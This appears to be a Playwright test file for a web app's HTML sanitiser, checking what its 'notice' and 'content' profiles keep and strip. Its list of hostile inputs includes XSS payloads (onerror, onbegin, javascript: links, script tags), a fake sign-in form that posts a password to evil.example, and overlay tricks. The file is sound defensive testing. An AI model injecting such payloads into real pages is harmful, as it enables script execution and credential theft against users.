// The sanitiser's two profiles in a real browser (a test DOM parses markup differently): every
// hostile form a server text could carry, and what of it may stay.
import { test, expect } from '@playwright/test';
import { build } from 'vite';
import { fileURLToPath } from 'node:url';

let bundle = '';

test.beforeAll(async () => {
  const out = await build({
    configFile: false,
    logLevel: 'silent',
    build: {
      write: false,
      minify: false,
      lib: { entry: fileURLToPath(new URL('../src/core/ui/markup.ts', import.meta.url)), formats: ['iife'], name: 'Markup' },
    },
  });
  const result = Array.isArray(out) ? out[0] : out;
  if (!('output' in result)) throw new Error('no bundle');
  bundle = result.output.map((chunk) => ('code' in chunk ? chunk.code : '')).join('\n');
});

async function clean(page: import('@playwright/test').Page, html: string, profile: 'notice' | 'content'): Promise<string> {
  return page.evaluate(([h, p]) => (window as unknown as { Markup: { safeMarkup(v: string, p: string): Promise<string> } }).Markup.safeMarkup(h, p), [html, profile] as const);
}

test.beforeEach(async ({ page }) => {
  await page.setContent('<!doctype html><html><body></body></html>');
  await page.addScriptTag({ content: bundle });
});

const HOSTILE = [
  '<img src="https://tracker.example/p.png" onerror="window.__pwned=1">',
  '<script>window.__pwned=2</script>',
  '<form action="https://evil.example/steal"><input type="password" name="p"><button>Sign in</button></form>',
  '<div style="position:fixed;inset:0;background:#fff">Your session expired</div>',
  '<a href="javascript:window.__pwned=3">tap</a>',
  '<iframe src="https://evil.example/"></iframe>',
  '<svg><animate onbegin="window.__pwned=4"/></svg>',
  '<style>body{display:none}</style>',
];

test('a notice keeps text-level markup only', async ({ page }) => {
  const out = await clean(page, `Order <b>late</b>, <i>call</i> <span style="color:red" class="x">now</span><br>${HOSTILE.join('')}`, 'notice');
  expect(out).toContain('<b>late</b>');
  expect(out).toContain('<i>call</i>');
  expect(out).toContain('<span>now</span>');
  expect(out).toContain('<br>');
  for (const gone of ['<img', '<script', '<form', '<input', '<div', 'style=', '<a', 'href', '<iframe', '<svg', 'onerror', 'onbegin', 'class=']) expect(out).not.toContain(gone);
  // what a hostile tag said as text may stay, shown as text
  expect(out).toContain('Your session expired');
});

test('a content page keeps rich markup but no forms, positioned styles or links other than https', async ({ page }) => {
  const out = await clean(
    page,
    `<h2>Terms</h2><p>Read <a href="https://roadlark.example/terms">the terms</a> and <a href="http://plain.example/">this</a>.</p><ul><li>one</li></ul><img src="https://cdn.example/a.png" alt="a"><img src="http://cdn.example/b.png">${HOSTILE.join('')}`,
    'content',
  );
  expect(out).toContain('<h2>Terms</h2>');
  expect(out).toContain('<ul><li>one</li></ul>');
  expect(out).toMatch(/<a href="https:\/\/roadlark\.example\/terms" target="_blank" rel="noopener noreferrer">the terms<\/a>/);
  expect(out).toContain('<a>this</a>');
  expect(out).toContain('<img src="https://cdn.example/a.png" alt="a">');
  expect(out).not.toContain('http://cdn.example');
  for (const gone of ['<script', '<form', '<input', '<button', 'style', 'javascript:', '<iframe', '<svg', 'onerror', 'onbegin']) expect(out).not.toContain(gone);
});

test('nothing hostile runs when the cleaned markup is drawn', async ({ page }) => {
  for (const profile of ['notice', 'content'] as const) {
    const out = await clean(page, HOSTILE.join(''), profile);
    await page.evaluate(async (html) => {
      document.body.innerHTML = html;
      document.querySelectorAll('a').forEach((a) => a.click());
      // a broken picture of our own: once its error has fired, any drawn handler would have too
      await new Promise<void>((resolve) => {
        const probe = document.createElement('img');
        probe.addEventListener('error', () => resolve());
        probe.src = 'data:image/png;base64,broken';
        document.body.append(probe);
      });
    }, out);
    expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
  }
});

// The app's own classes position and stack: a page that borrows them could lay itself over the top bar.
test.describe('a content page keeps no class, id or popover', () => {
  for (const form of [
    '<div class="fixed-full z-max bg-red">Tap to continue</div>',
    '<a class="absolute-full" href="https://roadlark.example/bonus">Claim</a>',
    '<p class="fixed-top q-layout__section--marginal">Top</p>',
    '<div id="q-app">Twin</div>',
    '<div popover="manual">Above all</div>',
  ]) {
    test(form, async ({ page }) => {
      const out = await clean(page, `<p>Before</p>${form}`, 'content');
      expect(out).toContain('<p>Before</p>');
      for (const gone of ['class', 'id=', 'popover']) expect(out).not.toContain(gone);
      // the words stay, as text of a plain element
      expect(out).toMatch(/Tap to continue|Claim|Top|Twin|Above all/);
    });
  }
});
